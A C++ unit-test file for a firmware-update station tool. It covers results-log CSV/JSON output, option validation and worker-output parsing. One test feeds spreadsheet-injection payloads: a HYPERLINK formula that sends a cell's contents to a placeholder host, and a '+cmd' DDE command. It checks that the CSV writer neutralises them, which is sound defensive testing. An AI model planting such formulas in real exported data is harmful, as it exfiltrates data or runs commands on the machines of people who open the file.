// The station's parts without workers: the results log's lines, the workers' command
// line, the help's words, their output cut into lines.
#include <gtest/gtest.h>

#include <cerrno>
#include <chrono>
#include <cstring>
#include <filesystem>
#include <sstream>

#include "base/JsonText.h"
#include "engine/TimeStamp.h"
#include "station/LineSplitter.h"
#include "station/OpenFailure.h"
#include "station/Station.h"
#include "station/StationLog.h"
#include "station/StationOptions.h"
#include "station/StationPresenter.h"
#include "station/StationView.h"
#include "station/WorkerProtocol.h"
#include "tests/support/TempDir.h"

namespace lumbra {

namespace {

RunRecord sampleRun() {
    RunRecord run;
    run.start = std::chrono::system_clock::now();
    run.end = run.start + std::chrono::seconds(5);
    run.port = "ttyUSB0";
    run.usb = {"FT,7\"Q", "0403", "6001"};
    run.classBefore = "Lumbra";
    run.versionBefore = "1.16";
    run.result = "Error 44: \"wrong\"\nread-back";
    run.failureCode = 44;
    run.restarts = 5;
    run.durationSeconds = 5.25;
    return run;
}

TEST(ResultsLog, CsvQuotesFieldsThatNeedItAndJsonLinesReadBack) {
    const RunRecord run = sampleRun();
    const std::string csv = csvLine(run);
    EXPECT_NE(
        csv.find(
            ",ttyUSB0,\"FT,7\"\"Q\",0403,6001,Lumbra,1.16,,,,,\"Error 44: \"\"wrong\"\"\\x0Aread-back\",44,5,5.250"),
        std::string::npos)
        << csv;
    EXPECT_EQ(csv.find('\n'), std::string::npos); // one line per run
    const std::string header = csvHeader();
    EXPECT_EQ(std::count(header.begin(), header.end(), ','), 15); // 16 fields
    EXPECT_EQ(std::count(csv.begin(), csv.end(), ','), 16);       // and the one quoted

    const auto json = parseJson(jsonLine(run));
    ASSERT_TRUE(json);
    EXPECT_EQ(jsonString(*json, "serialNumber"), "FT,7\"Q");
    EXPECT_EQ(jsonString(*json, "result"), run.result);
    EXPECT_EQ(jsonNumber(*json, "failureCode"), 44.0);
    EXPECT_EQ(jsonString(*json, "start"), isoTimestamp(run.start));
    EXPECT_EQ(jsonLine(run).find('\n'), std::string::npos);
}

// Each record goes to the path: a log removed, renamed or replaced since the last record is
// opened there again, a new CSV file with its header, as one emptied in place.
TEST(ResultsLog, FollowsThePathWhenTheFileIsRemovedRenamedOrReplaced) {
    enum class Change { removed, renamed, replaced, emptied };
    const struct {
        const char* name;
        Change change;
        const char* file;
    } cases[] = {
        {"removed", Change::removed, "results.csv"},
        {"renamed", Change::renamed, "results.csv"},
        {"replaced", Change::replaced, "results.csv"},
        {"emptied in place", Change::emptied, "results.csv"},
        {"JSON lines removed", Change::removed, "results.jsonl"},
    };
    RunRecord first = sampleRun(), second = sampleRun();
    second.port = "ttyUSB1";
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir dir;
        const std::string path = dir.file(c.file);
        const std::string header = path.ends_with(".jsonl") ? "" : csvHeader() + "\n";
        std::string error;
        const auto log = ResultsLog::open(path, error);
        ASSERT_TRUE(log) << error;
        ASSERT_TRUE(log->append(first, error)) << error;
        const std::string before = header + log->line(first) + "\n";
        ASSERT_EQ(dir.read(path), before);
        switch (c.change) {
        case Change::removed: std::filesystem::remove(path); break;
        case Change::renamed: std::filesystem::rename(path, path + ".old"); break;
        case Change::replaced: std::filesystem::rename(dir.write("other", "kept\n"), path); break;
        case Change::emptied: std::filesystem::resize_file(path, 0); break;
        }
        ASSERT_TRUE(log->append(second, error)) << error;
        EXPECT_EQ(dir.read(path), (c.change == Change::replaced ? "kept\n" : header) + log->line(second) + "\n");
        if (c.change == Change::renamed) {
            EXPECT_EQ(dir.read(path + ".old"), before);
        }
    }
}

TEST(ResultsLog, RefusesWhatIsNoRegularFileWithTheReason) {
    TempDir dir;
    const struct {
        std::string path;
        std::string reason;
    } cases[] = {
        {"/dev/null", cNotARegularFile},
        {dir.path().string(), std::strerror(EISDIR)},
    };
    for (const auto& c : cases) {
        std::string error;
        EXPECT_FALSE(ResultsLog::open(c.path, error)) << c.path;
        EXPECT_EQ(error, "cannot open the results log \"" + c.path + "\": " + c.reason);
    }
}

// "Open results log" failed on Windows: ShellExecute's result in the station's words, not
// the system's message of the same number (11 is not "Bad EXE format for %1.", 32 no
// sharing violation).
TEST(OpenFailure, ShellResultsAreSaidInTheStationsWords) {
    const struct {
        long result;
        std::string reason;
    } cases[] = {
        {2, cLogNotWrittenYet},
        {11, "the program the desktop has for it is no valid program"},
        {26, "another program holds it and shares it with none"},
        {31, cNoProgramForIt},
        {32, "a part of the program for it is missing"},
        {99, "the desktop could not open it (result 99)"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(shellOpenFailure(c.result), c.reason) << c.result;
}

// The fields of a CSV line, quotes undone; a field ends at a comma outside quotes.
std::vector<std::string> csvFields(const std::string& line) {
    std::vector<std::string> fields(1);
    bool quoted = false;
    for (size_t k = 0; k < line.size(); ++k) {
        if (line[k] == '"' && quoted && k + 1 < line.size() && line[k + 1] == '"')
            fields.back() += line[++k];
        else if (line[k] == '"')
            quoted = !quoted;
        else if (line[k] == ',' && !quoted)
            fields.emplace_back();
        else
            fields.back() += line[k];
    }
    return fields;
}

// A text from outside that a spreadsheet would take for a formula starts with a quote in
// its field, in every field that holds one; control characters in it are escaped. The
// station's own numbers and times are written as they are, a negative one too.
TEST(ResultsLog, CsvFieldsFromOutsideNeverActInASpreadsheet) {
    const struct {
        const char* name;
        std::string in;
        std::string field;
    } table[] = {
        {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"y\")", "'=HYPERLINK(\"http://x/?\"&A1,\"y\")"},
        {"plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(1)", "'@SUM(1)"},
        {"tab", "\t=1", "'\\x09=1"},
        {"carriage return", "\r=1", "'\\x0D=1"},
        {"escape sequence", "FT\x1B[2J\xC2\x9B", "FT\\x1B[2J\\x9B"},
        {"plain", "FT7Q1X", "FT7Q1X"},
    };
    for (const auto& row : table) {
        SCOPED_TRACE(row.name);
        RunRecord run = sampleRun();
        run.port = run.usb.serialNumber = run.usb.vendorId = run.usb.productId = run.classBefore = run.versionBefore =
            run.imageClass = run.imageVersion = run.classAfter = run.versionAfter = run.result = row.in;
        run.failureCode = -1;
        const std::vector<std::string> fields = csvFields(csvLine(run));
        ASSERT_EQ(fields.size(), 16u) << csvLine(run);
        EXPECT_EQ(fields[0], isoTimestamp(run.start));
        EXPECT_EQ(fields[1], isoTimestamp(run.end));
        for (size_t k = 2; k <= 12; ++k)
            EXPECT_EQ(fields[k], row.field) << "field " << k;
        EXPECT_EQ(fields[13], "-1");
        EXPECT_EQ(fields[14], "5");
        EXPECT_EQ(fields[15], "5.250");
        // The JSON line keeps the text as it is: JSON escapes on its own and has no formulas.
        const auto json = parseJson(jsonLine(run));
        ASSERT_TRUE(json);
        EXPECT_EQ(jsonString(*json, "serialNumber"), row.in);
    }
}

TEST(StationWorker, RunsTheUpdaterWithThePassedOnOptions) {
    StationOptions options;
    EXPECT_EQ(updateCommand("/bin/u", options).argv("ttyUSB3"),
              (std::vector<std::string>{"/bin/u", "--port", "ttyUSB3", "--yes", "--json"}));
    EXPECT_FALSE(updateCommand("/bin/u", options).verify);
    options.formatMemory = true;
    EXPECT_EQ(updateCommand("/bin/u", options).argv("ttyUSB3").back(), "--format-memory");
    // The verify command goes in front of the port; nothing to confirm, no format.
    const WorkerCommand verify = verifyCommand("/bin/u");
    EXPECT_EQ(verify.argv("ttyUSB3"), (std::vector<std::string>{"/bin/u", "verify", "--port", "ttyUSB3", "--json"}));
    EXPECT_TRUE(verify.verify);
}

// The help names the interrupts the way the system's operator gives them, in the --watch
// option and in the exit statuses, and never another system's.
TEST(StationHelp, NamesTheSystemsInterrupts) {
    const struct {
        const char* system;
        const PlatformWords& words;
        const char* otherKey;
    } cases[] = {{"POSIX", cPosixWords, "Ctrl+C"}, {"Windows", cWindowsWords, "Ctrl-C"}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.system);
        const char* argv[] = {"station", "--help"};
        StationOptions options;
        std::ostringstream out;
        std::ostringstream err;
        EXPECT_EQ(parseStationOptions(2, argv, options, out, err, c.words), 0);
        const std::string help = out.str();
        const std::string interrupts = c.words.interrupts;
        const size_t first = help.find(interrupts);
        ASSERT_NE(first, std::string::npos) << help;
        EXPECT_NE(help.find(interrupts, first + 1), std::string::npos) << "named once only: " << help;
        EXPECT_EQ(help.find(c.otherKey), std::string::npos) << help;
    }
}

// The station's command line and the station window's: each value checked before any
// worker starts, each error in the program's words.
TEST(StationOptions, ValuesRefusedInTheProgramsWords) {
    const struct {
        std::vector<std::string> args;
        const char* message; // the first line on stderr
    } cases[] = {
        {{"--once", "--yes", "--port", "a", "--max-parallel", "0"},
         "lumbra-update-cli station: --max-parallel: \"0\" is not a whole number from 1 to 256"},
        {{"--once", "--yes", "--port", "a", "--max-parallel", "257"},
         "lumbra-update-cli station: --max-parallel: \"257\" is not a whole number from 1 to 256"},
        {{"--once", "--yes", "--port", "a", "--max-parallel", "-2"},
         "lumbra-update-cli station: --max-parallel: \"-2\" is not a whole number from 1 to 256"},
        {{"--once", "--yes", "--port", "a", "--max-parallel", "1e9"},
         "lumbra-update-cli station: --max-parallel: \"1e9\" is not a whole number from 1 to 256"},
        {{"--once", "--yes", "--port", "a", "--max-parallel", "2", "--max-parallel", "3"},
         "lumbra-update-cli station: --max-parallel: given more than once"},
        {{"--once", "--yes", "--port", ""}, "lumbra-update-cli station: --port: the value is empty"},
        {{"--once", "--port=", "--yes"}, "lumbra-update-cli station: --port: the value is empty"},
        {{"--once", "--yes", "--port", "a", "--port", "b", "--port", "a"},
         "lumbra-update-cli station: --port a: given more than once"},
        {{"--watch", "--yes", "--log", ""}, "lumbra-update-cli station: --log: the value is empty"},
        {{"--watch", "--bogus"}, "lumbra-update-cli station: unknown argument --bogus"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(testing::PrintToString(c.args));
        std::vector<const char*> argv = {"station"};
        for (const std::string& arg : c.args)
            argv.push_back(arg.c_str());
        StationOptions options;
        std::ostringstream out;
        std::ostringstream err;
        EXPECT_EQ(parseStationOptions(static_cast<int>(argv.size()), argv.data(), options, out, err), 2);
        EXPECT_EQ(err.str().substr(0, err.str().find('\n')), c.message);
        EXPECT_NE(err.str().find("\nRun \"lumbra-update-cli station --help\" for the usage.\n"), std::string::npos);
    }
    const char* limits[] = {"station", "--once", "--port", "a", "--port", "b", "--max-parallel", "256"};
    StationOptions options;
    std::ostringstream out;
    std::ostringstream err;
    EXPECT_EQ(parseStationOptions(8, limits, options, out, err), std::nullopt) << err.str();
    EXPECT_EQ(options.maxParallel, 256);
    EXPECT_EQ(options.ports, (std::vector<std::string>{"a", "b"}));
}

TEST(StationWindowOptions, ValuesRefusedBeforeTheWindowOpens) {
    const struct {
        std::vector<std::string> args;
        const char* message; // the first line of the usage error
    } cases[] = {
        {{"--port", ""}, "--port: the value is empty"},
        {{"--port=", "--verify"}, "--port: the value is empty"},
        {{"-p", "COM3", "--port", "COM3"}, "--port COM3: given more than once"},
        {{"--log", ""}, "--log: the value is empty"},
        {{"--log"}, "--log needs a value"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(testing::PrintToString(c.args));
        StationWindowConfig config;
        const auto error = parseStationWindowArgs(c.args, config);
        ASSERT_TRUE(error);
        EXPECT_EQ(error->substr(0, error->find('\n')), c.message);
    }
}

// A worker that ends without its summary fails with how it ended; a Windows crash code
// reads as the system writes it, not as a negative number.
TEST(StationWorker, EndWithoutASummaryNamesHowTheWorkerEnded) {
    const struct {
        int exitStatus;
        int signal;
        const char* signalName;
        const char* result;
    } cases[] = {
        {3, 0, "", "worker ended without a result (exit status 3)"},
        {static_cast<int>(0xC0000005u), 0, "", "worker ended without a result (exit status 0xC0000005)"},
        {137, 9, "Killed", "worker ended by signal 9 (Killed)"},
    };
    for (const auto& c : cases) {
        StationRow row;
        WorkerEvent ended;
        ended.kind = WorkerEvent::Kind::ended;
        ended.exitStatus = c.exitStatus;
        ended.signal = c.signal;
        ended.signalName = c.signalName;
        takeWorkerEnd(row, ended);
        EXPECT_EQ(row.state, RowState::failed);
        EXPECT_EQ(row.record.result, c.result);
    }
}

// A summary after an identity event, as the station reads them: completed only with exit
// status 0, a verify's equal memory "verified" and differing memory "differs"; the logger's
// class after the run is the one the command reads.
TEST(StationWorker, SummaryDecidesTheRow) {
    const std::string identity = R"({"type":"identity","applicationClassName":"Lumbra","applicationVersion":"1.15"})";
    const auto summary = [](const std::string& fields) {
        return R"({"type":"summary","logger":{"classAfterUpdateName":"Lumbra","classAfterVerifyName":"Lumbra B"},)"
               R"("image":{"name":"Lumbra","version":"1.16"},)" +
               fields + "}";
    };
    const struct {
        bool verify;
        std::string fields;
        RowState state;
        std::string result, classAfter, versionAfter;
    } cases[] = {
        {false, R"("outcome":"completed","exitStatus":0,"result":"done")", RowState::updated, "done", "Lumbra", "1.16"},
        {false, R"("outcome":"completed","exitStatus":3,"result":"done")", RowState::failed, "done", "Lumbra", ""},
        {false, R"("outcome":"completed","result":"done")", RowState::failed, "done", "Lumbra", ""},
        {false, R"("outcome":"completed","exitStatus":"0","result":"done")", RowState::failed, "done", "Lumbra", ""},
        {false, R"("outcome":"cancelled","exitStatus":4,"result":"stop")", RowState::cancelled, "stop", "Lumbra", ""},
        {false, R"("outcome":"given up","exitStatus":30,"failureCode":30,"restarts":5,"result":"No answer.")",
         RowState::failed, "No answer. - given up after 5 restarts (failure code 30)", "Lumbra", ""},
        {true, R"("outcome":"completed","exitStatus":0,"result":"equal")", RowState::verified, "verified", "Lumbra B",
         "1.16"},
        {true, R"("outcome":"failed","exitStatus":50,"failureCode":50,"result":"Block 3")", RowState::differs,
         "differs - Block 3", "Lumbra B", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.fields);
        StationRow row;
        row.verify = c.verify;
        row.state = RowState::running;
        for (const std::string& line : {identity, summary(c.fields)})
            ASSERT_TRUE(takeWorkerLine(row, line));
        WorkerEvent ended;
        ended.kind = WorkerEvent::Kind::ended;
        takeWorkerEnd(row, ended);
        EXPECT_STREQ(rowStateName(row.state), rowStateName(c.state));
        EXPECT_EQ(row.record.result, c.result);
        EXPECT_EQ(row.record.classBefore + " " + row.record.versionBefore, "Lumbra 1.15");
        EXPECT_EQ(row.record.classAfter, c.classAfter);
        EXPECT_EQ(row.record.versionAfter, c.versionAfter);
    }
}

// A worker's start names its converter's latency timer: a slow one puts the hint in the row's
// result place while the run goes on (table and lines alike), the result takes the place at
// the end; a fast or unknown timer leaves the place empty.
TEST(StationWorker, ASlowLatencyTimerIsTheRowsNoteUntilTheResult) {
    const std::string hint = "The converter's latency timer is 16 ms; 1 ms makes the update faster: Device Manager, "
                             "the port's Properties, Port Settings, Advanced, Latency Timer (msec).";
    const struct {
        const char* timer;
        std::string note;
    } cases[] = {{"16", hint}, {"2", ""}, {"1", ""}, {"null", ""}, {"\"16\"", ""}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.timer);
        StationRow row;
        row.port = "COM5";
        row.state = RowState::running;
        ASSERT_TRUE(
            takeWorkerLine(row, std::string(R"({"type":"start","port":"COM5","latencyTimerMs":)") + c.timer + "}"));
        EXPECT_EQ(row.note, c.note);
        std::ostringstream lines, table;
        StationView(lines, StationView::Mode::lines).rowChanged(row);
        EXPECT_EQ(lines.str().substr(lines.str().find(" COM5: ")),
                  " COM5: updating" + (c.note.empty() ? "" : ": " + c.note) + "\n");
        StationView(table, StationView::Mode::table, 400).draw({row});
        EXPECT_EQ(table.str().find(hint) != std::string::npos, !c.note.empty()) << table.str();

        ASSERT_TRUE(takeWorkerLine(row, R"({"type":"summary","outcome":"completed","exitStatus":0,"result":"done"})"));
        WorkerEvent ended;
        ended.kind = WorkerEvent::Kind::ended;
        takeWorkerEnd(row, ended);
        std::ostringstream after;
        StationView(after, StationView::Mode::lines).rowChanged(row);
        EXPECT_EQ(after.str().substr(after.str().find(" COM5: ")), " COM5: updated: done\n");
        resetRun(row);
        EXPECT_EQ(row.note, "");
    }
}

// Lines come whole however the bytes arrive; a line without an end is held only up to a
// bound, and what is left when the stream ends is handed on once.
TEST(LineSplitter, HandsOnWholeLinesAndBoundsAnEndlessOne) {
    LineSplitter splitter;
    EXPECT_EQ(splitter.take("{\"a\":"), std::vector<std::string>{});
    EXPECT_EQ(splitter.take("1}\n\nsecond\nthi"), (std::vector<std::string>{"{\"a\":1}", "second"}));
    EXPECT_EQ(splitter.rest(), "thi");
    EXPECT_EQ(splitter.rest(), std::nullopt);

    const std::string endless(LineSplitter::cMaxLineBytes * 2 + 5, 'x');
    const auto lines = splitter.take(endless);
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0].size(), LineSplitter::cMaxLineBytes);
    EXPECT_EQ(splitter.rest(), std::string(5, 'x'));
}

} // namespace

} // namespace lumbra
